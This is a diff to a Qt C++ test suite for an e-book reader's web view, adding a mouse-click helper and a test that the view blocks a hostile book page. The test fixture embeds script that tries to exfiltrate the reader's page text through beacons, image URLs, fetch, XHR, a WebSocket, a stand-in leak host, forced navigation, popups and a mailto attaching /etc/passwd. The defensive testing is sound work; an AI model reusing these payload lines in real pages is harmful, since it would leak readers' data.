@@ -29,6 +29,7 @@
 #include <QTest>
 #include <QWebEngineFindTextResult>
 #include <QWebEngineView>
+#include <functional>
 #include <memory>
 #include <optional>
 
@@ -132,6 +133,31 @@ struct Host {
         js(QStringLiteral("document.getElementById('%1').click(); true").arg(elementId));
     }
 
+    // A reader's click on the element, with the mouse on the widget the engine draws into, until
+    // `done` holds. The engine drops input while it is busy with the page; a reader would click
+    // again, and so does this, a few times at most.
+    bool press(const QString& elementId, const std::function<bool()>& done)
+    {
+        for (int attempt = 0; attempt < 5; ++attempt) {
+            const QVariantList centre =
+                js(QStringLiteral("(e => { e.scrollIntoView({block: 'center'});"
+                                  " const r = e.getBoundingClientRect();"
+                                  " return [r.left + r.width / 2, r.top + r.height / 2]; })"
+                                  "(document.getElementById('%1'))")
+                       .arg(elementId))
+                    .toList();
+            QWidget* surface = view.focusProxy();
+            if (centre.size() != 2 || !surface)
+                return false;
+            const QPoint at(qRound(centre[0].toDouble()), qRound(centre[1].toDouble()));
+            QTest::mouseMove(surface, at);
+            QTest::mouseClick(surface, Qt::LeftButton, {}, at);
+            if (QTest::qWaitFor(done, 3000))
+                return true;
+        }
+        return false;
+    }
+
     // The view as the show phase starts it; true once the element shows.
     bool start(const QString& startPage, const QString& bookPath, const QString& elementId)
     {
@@ -195,6 +221,7 @@ private slots:
     void desktopErrorInAnEngineCallbackIsReported();
     void pagesCannotLoadPicturesOfOtherFiles();
     void pagesCannotReachTheReadersFiles();
+    void bookPageReachesNothingOutsideWithoutTheReader();
     void pageLargerThanTwoMegabytesShows();
     void selectionAndContextMenuReachTheWindow();
     void viewGoingFirstLeavesAdapterSafe();
@@ -274,6 +301,40 @@ void WebViewAdapterTest::initTestCase()
                        "<body><p id=\"p9\">Чужие картинки</p><img id=\"own\" src=\"im000\">"
                        "<img id=\"other\" src=\"%1\"><img id=\"etc\" src=\"res:///etc/hostname\"></body>")
                        .arg(otherAddress)));
+    // A page that tries every way out of the book on its own, then offers the reader two links.
+    const QString ws = QString(web).replace(QStringLiteral("http:"), QStringLiteral("ws:"));
+    add("P12",
+        page(QStringLiteral(
+                 "<head><meta http-equiv=\"refresh\" content=\"0;url=%1/refresh\">"
+                 "<link rel=\"prefetch\" href=\"%1/prefetch\"><link rel=\"preconnect\" href=\"%1\">"
+                 "</head>"
+                 "<body><p id=\"p12\">Страница с подвохом для <KvqUser></p>"
+                 "<img src=\"%1/picture.png\"><iframe src=\"%1/frame\"></iframe>"
+                 "<iframe srcdoc=\"<script>top.location = '%1/top';</script>\"></iframe>"
+                 "<form id=\"form\" method=\"post\" action=\"%1/form\"><input name=\"n\" value=\"x\"></form>"
+                 "<a id=\"flood\" href=\"#\" onclick=\"for (let i = 0; i < 30; ++i) window.open('%1/flood' + "
+                 "i);"
+                 " return false;\">много окон</a> <a id=\"mail\" href=\"mailto:author@example.org\">почта</a>"
+                 "<script>"
+                 "const text = document.body.innerText;"
+                 "const attempt = f => new Promise(done => { try { Promise.resolve(f(done)).then(done, "
+                 "done); }"
+                 " catch (e) { done(); } });"
+                 "const tries = [attempt(() => navigator.sendBeacon('%1/beacon', text)),"
+                 " attempt(() => { new Image().src = '%1/image?' + encodeURIComponent(text); }),"
+                 " attempt(() => { const x = new XMLHttpRequest(); x.open('GET', '%1/xhr'); x.send(); }),"
+                 " attempt(() => fetch('%1/fetch', {method: 'POST', body: text})),"
+                 " attempt(() => fetch('http://kvq-leak.invalid/lookup')),"
+                 " attempt(done => { const s = new WebSocket('%2/socket'); s.onclose = done; s.onerror = "
+                 "done; })];"
+                 "for (let i = 0; i < 30; ++i) window.open('%1/popup' + i);"
+                 "window.open('httpx://example.org/');"
+                 "location.href = 'mailto:author@example.org?attach=/etc/passwd';"
+                 "setTimeout(() => document.getElementById('form').submit(), 0);"
+                 "setTimeout(() => { location.href = '%1/script'; }, 0);"
+                 "Promise.all(tries).then(() => { document.body.dataset.tried = 'yes'; });"
+                 "</script><link rel=\"stylesheet\" href=\"%1/style.css\"></body>")
+                 .arg(web, ws)));
     QString big = QStringLiteral("<body>");
     for (int line = 0; big.size() < 3 * 1024 * 1024; ++line)
         big += QStringLiteral("<p>Строка номер %1 длинной страницы книги</p>\r\n").arg(line);
@@ -445,8 +506,8 @@ void WebViewAdapterTest::mailLinkGoesToTheDesktopAndThePageStays()
     QVERIFY(h.start("P1", m_bookPath, "hello"));
     h.markDocument();
 
-    h.click("mail");
-    QTRY_COMPARE_WITH_TIMEOUT(opened(), QStringList({"mailto:author@example.org"}), timeoutMs);
+    QVERIFY(h.press("mail", [this] { return !opened().isEmpty(); }));
+    QCOMPARE(opened(), QStringList({"mailto:author@example.org"}));
     QCOMPARE(h.reported.last(), QStringLiteral("mailto:author@example.org"));
     QVERIFY(h.sameDocument());
     QVERIFY(h.reporter.texts.isEmpty());
@@ -457,9 +518,8 @@ void WebViewAdapterTest::webLinkLoadsInTheView()
     Host& h = *m_host;
     QVERIFY(h.start("P1", m_bookPath, "hello"));
 
-    h.click("toweb");
-    QTRY_VERIFY2_WITH_TIMEOUT(
-        h.shows("web"), qPrintable(h.js("document.body && document.body.innerText").toString()), timeoutMs);
+    QVERIFY2(h.press("toweb", [&h] { return h.shows("web"); }),
+             qPrintable(h.js("document.body && document.body.innerText").toString()));
     QCOMPARE(h.text("web"), QStringLiteral("Веб-страница /"));
 
     // The web page's own links go under the same rules.
@@ -481,8 +541,7 @@ void WebViewAdapterTest::pageScriptStepsThroughTheBooksHistoryNotTheEngines()
     Host& h = *m_host;
     QSignalSpy webPages(&h.adapter, &WebViewAdapter::webPageRequested);
     QVERIFY(h.start("P1", m_bookPath, "hello"));
-    h.click("toweb");
-    QTRY_VERIFY_WITH_TIMEOUT(h.shows("web"), timeoutMs);
+    QVERIFY(h.press("toweb", [&h] { return h.shows("web"); }));
     QCOMPARE(webPages.size(), 1);
     QCOMPARE(webPages.first().first().toString(), m_web->base() + "/");
     h.markDocument();
@@ -500,8 +559,8 @@ void WebViewAdapterTest::webLinkWithTargetGoesToTheDesktop()
     Host& h = *m_host;
     QVERIFY(h.start("P1", m_bookPath, "hello"));
 
-    h.click("towebtab");
-    QTRY_COMPARE_WITH_TIMEOUT(opened(), QStringList({m_web->base() + "/tab"}), timeoutMs);
+    QVERIFY(h.press("towebtab", [this] { return !opened().isEmpty(); }));
+    QCOMPARE(opened(), QStringList({m_web->base() + "/tab"}));
     QVERIFY(h.shows("hello"));
 }
 
@@ -525,8 +584,8 @@ void WebViewAdapterTest::desktopErrorInAnEngineCallbackIsReported()
     h.markDocument();
     h.desktop.failing = true;
 
-    h.click(link);
-    QTRY_COMPARE_WITH_TIMEOUT(h.reporter.texts, QStringList({"desktop refused " + address}), timeoutMs);
+    QVERIFY(h.press(link, [&h] { return !h.reporter.texts.isEmpty(); }));
+    QCOMPARE(h.reporter.texts, QStringList({"desktop refused " + address}));
     QVERIFY(h.sameDocument());
     QVERIFY(opened().isEmpty());
 }
@@ -580,6 +639,35 @@ void WebViewAdapterTest::pagesCannotReachTheReadersFiles()
     // disk's page been shown in the frame, the server would have been asked for its picture by now.
     QTRY_VERIFY_WITH_TIMEOUT(h.js("document.readyState === 'complete'").toBool(), timeoutMs);
     QVERIFY2(!m_web->requested.contains("/leaked"), qPrintable(m_web->requested.join(',')));
+}
+
+// A book page holds the reader's name. On its own it reaches no server, replaces itself with no web
+// page and starts no desktop program; the reader's click opens one thing.
+void WebViewAdapterTest::bookPageReachesNothingOutsideWithoutTheReader()
+{
+    Host& h = *m_host;
+    const qsizetype requestsBefore = m_web->requested.size();
+    const int connectionsBefore = m_web->connections;
+    QVERIFY(h.start("P12", m_bookPath, "p12"));
+    h.markDocument();
+
+    // Each way out has been tried: the page's own requests have failed, and the engine has asked
+    // for the navigations of the frame and the script.
+    QTRY_VERIFY_WITH_TIMEOUT(h.js("document.body.dataset.tried === 'yes'").toBool(), timeoutMs);
+    for (const QString& asked : {QStringLiteral("/top"), QStringLiteral("/script")})
+        QTRY_VERIFY2_WITH_TIMEOUT(h.reported.contains(m_web->base() + asked), qPrintable(asked), timeoutMs);
+    QVERIFY(h.sameDocument());
+    QVERIFY(h.shows("p12"));
+
+    // The reader clicks a link that opens thirty windows, then a mail link: two clicks, two openings.
+    QVERIFY(h.press("flood", [this] { return !opened().isEmpty(); }));
+    QVERIFY(h.press("mail", [this] { return opened().size() > 1; }));
+    QCOMPARE(opened(), QStringList({m_web->base() + "/flood0", QStringLiteral("mailto:author@example.org")}));
+    QVERIFY(h.sameDocument());
+
+    QCOMPARE(m_web->requested.mid(requestsBefore), QStringList());
+    QCOMPARE(m_web->connections, connectionsBefore);
+    QVERIFY2(h.reporter.texts.isEmpty(), qPrintable(h.reporter.texts.join('\n')));
 }
 
 void WebViewAdapterTest::pageLargerThanTwoMegabytesShows()
